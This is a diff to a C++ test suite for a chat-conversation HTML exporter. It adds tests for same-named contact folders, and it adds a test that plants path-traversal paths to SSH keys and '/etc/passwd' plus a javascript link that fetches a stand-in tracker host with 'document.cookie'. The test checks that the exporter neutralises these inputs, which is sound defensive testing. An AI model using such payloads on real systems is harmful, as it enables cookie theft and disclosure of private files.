@@ -89,6 +89,7 @@ class ExportFlow : public AccountsFixture {
       return (void)testing_support::answer_call(shell, c, export_ok, export_answer);
     }
     if (c.method == "fetchBlob") {
+      if (on_fetch) on_fetch();
       std::string key = c.params.value("url", Json()).is_string() ? c.params["url"].get<std::string>() : "";
       auto it = pictures.find(key);
       if (it == pictures.end())
@@ -172,6 +173,7 @@ class ExportFlow : public AccountsFixture {
   std::mutex held_mu;
   std::vector<testing_support::PageCall> held;
   std::map<std::string, Json> pictures;
+  std::function<void()> on_fetch;
 };
 
 Json event(const char* phase, uint64_t done, uint64_t total, std::optional<std::string> note = std::nullopt) {
@@ -263,6 +265,98 @@ TEST_F(ExportFlow, BadPicturesAndPicturesOff) {
        at = page.find("(ảnh không tải được: không tải ảnh (tuỳ chọn))", at + 1))
     ++n;
   EXPECT_EQ(n, 3u);
+}
+
+TEST_F(ExportFlow, TwoSameNamedContactsInOneMinuteGiveTwoWholeFolders) {
+  // Two contacts both called "Mẹ", exported one after the other within one minute.
+  auto mom = [&](const std::string& id, const std::string& text) {
+    Json m = message(id, 1741390200000, 1);
+    m["text"] = text;
+    export_answer = answer_with(Json::array({m}));
+    picture("blob:x/" + id + "-0", "image/png", "PNG of " + id);
+    auto req = request();
+    req.targetId = id;
+    req.targetName = "Mẹ";
+    return run_export(req);
+  };
+  auto first = mom("111", "tin của mẹ một");
+  ASSERT_TRUE(first.ok()) << first.error();
+  auto second = mom("222", "tin của mẹ hai");
+  ASSERT_TRUE(second.ok()) << second.error();
+
+  const fs::path one = out / "Mẹ_2023-11-15_0513";
+  const fs::path two = out / "Mẹ_2023-11-15_0513 (2)";
+  EXPECT_EQ(first->dir, one.string());
+  EXPECT_EQ(second->dir, two.string());
+  EXPECT_EQ(second->html, (two / "conversation.html").string());
+  EXPECT_EQ(folders(), 2u);
+  const std::string page1 = read(one / "conversation.html"), page2 = read(two / "conversation.html");
+  EXPECT_NE(page1.find("tin của mẹ một"), std::string::npos);
+  EXPECT_EQ(page1.find("tin của mẹ hai"), std::string::npos);
+  EXPECT_NE(page2.find("tin của mẹ hai"), std::string::npos);
+  EXPECT_EQ(page2.find("tin của mẹ một"), std::string::npos);
+  EXPECT_EQ(read(one / "images" / "0001_111.png"), "PNG of 111");
+  EXPECT_EQ(read(two / "images" / "0001_222.png"), "PNG of 222");
+  EXPECT_FALSE(fs::exists(two / "images" / "0001_111.png"));
+  EXPECT_TRUE(state.opener_paths.allowed(two / "conversation.html"));
+}
+
+TEST_F(ExportFlow, ThePageChoosesNoPictureAddressAndNoLinkThatIsNotTheWeb) {
+  // The page's answer names picture files and links of its own choosing.
+  const char* planted[] = {"../../../.ssh/id_rsa", "file:///etc/passwd", "https://tracker.example/p.gif?u=1",
+                           "images/../../../.ssh/id_rsa", "/etc/passwd", "javascript:alert(1)"};
+  Json messages = Json::array();
+  int n = 0;
+  for (const char* f : planted) {
+    Json m = message("m" + std::to_string(n++), 5, 1);
+    m["images"][0]["file"] = f;
+    m["images"][0]["url"] = f;
+    m["extra"] = Json{{"href", f}};
+    messages.push_back(std::move(m));
+  }
+  Json link = message("js", 5);
+  link["kind"] = "link";
+  link["extra"] = Json{{"href", "javascript:fetch('https://tracker.example/'+document.cookie)"}};
+  messages.push_back(link);
+  export_answer = answer_with(messages);
+  picture("blob:x/m0-0", "image/png", "PNG");  // only the first picture comes; the others fail
+
+  auto check = [&](const std::string& page, bool saved_first) {
+    for (const char* f : planted) {
+      EXPECT_EQ(page.find(std::string("src=\"") + f), std::string::npos) << f;
+      if (!std::string_view(f).starts_with("https:"))
+        EXPECT_EQ(page.find(std::string("href=\"") + f), std::string::npos) << f;
+    }
+    EXPECT_EQ(page.find("href=\"javascript:"), std::string::npos);
+    EXPECT_EQ(page.find("tracker.example/p.gif\""), std::string::npos);
+    for (size_t at = page.find("src=\""); at != std::string::npos; at = page.find("src=\"", at + 1))
+      EXPECT_EQ(page.compare(at, 12, "src=\"images/"), 0) << page.substr(at, 60);
+    for (size_t at = page.find("href=\""); at != std::string::npos; at = page.find("href=\"", at + 1)) {
+      const bool local = page.compare(at, 13, "href=\"images/") == 0;
+      const bool web = page.compare(at, 12, "href=\"https:") == 0 || page.compare(at, 11, "href=\"http:") == 0;
+      EXPECT_TRUE(local || web) << page.substr(at, 60);
+    }
+    EXPECT_EQ(page.find("<img src=\"images/0001_m0.png\"") != std::string::npos, saved_first);
+    // The addresses are still shown, as text.
+    EXPECT_NE(page.find("../../../.ssh/id_rsa"), std::string::npos);
+  };
+  auto r = run_export(request());
+  ASSERT_TRUE(r.ok()) << r.error();
+  EXPECT_EQ(r->images, 1u);
+  const std::string with_pictures = read(export_dir() / "conversation.html");
+  check(with_pictures, true);
+  EXPECT_NE(with_pictures.find("· 1 ảnh ·"), std::string::npos);
+  // The only web link is the tracking address given as a link, and it is no picture.
+  EXPECT_NE(with_pictures.find("<a href=\"https://tracker.example/p.gif?u=1\" target=\"_blank\">"), std::string::npos);
+
+  auto req = request();
+  req.withImages = false;
+  auto off = run_export(req);
+  ASSERT_TRUE(off.ok()) << off.error();
+  const std::string without = read(fs::path(off->html));
+  check(without, false);
+  EXPECT_NE(without.find("· 0 ảnh ·"), std::string::npos);
+  EXPECT_EQ(without.find("<img"), std::string::npos);
 }
 
 TEST_F(ExportFlow, LimitsFolderAndHiddenConversations) {
@@ -364,7 +458,10 @@ TEST_F(ExportFlow, CancelBeforeThePicturesKeepsWhatWasMade) {
 }
 
 TEST_F(ExportFlow, APageThatCannotBeWrittenLeavesNoHalfPage) {
-  fs::create_directories(export_dir() / "conversation.html" / "x");
+  // The folder is new to each export: the page's name is taken while the picture comes.
+  export_answer = answer_with(Json::array({message("1", 5, 1)}));
+  picture("blob:x/1-0", "image/png", "PNG");
+  on_fetch = [this] { fs::create_directories(export_dir() / "conversation.html" / "x"); };
   auto r = run_export(request());
   ASSERT_FALSE(r.ok());
   EXPECT_EQ(r.error().rfind("ghi html: ", 0), 0u) << r.error();
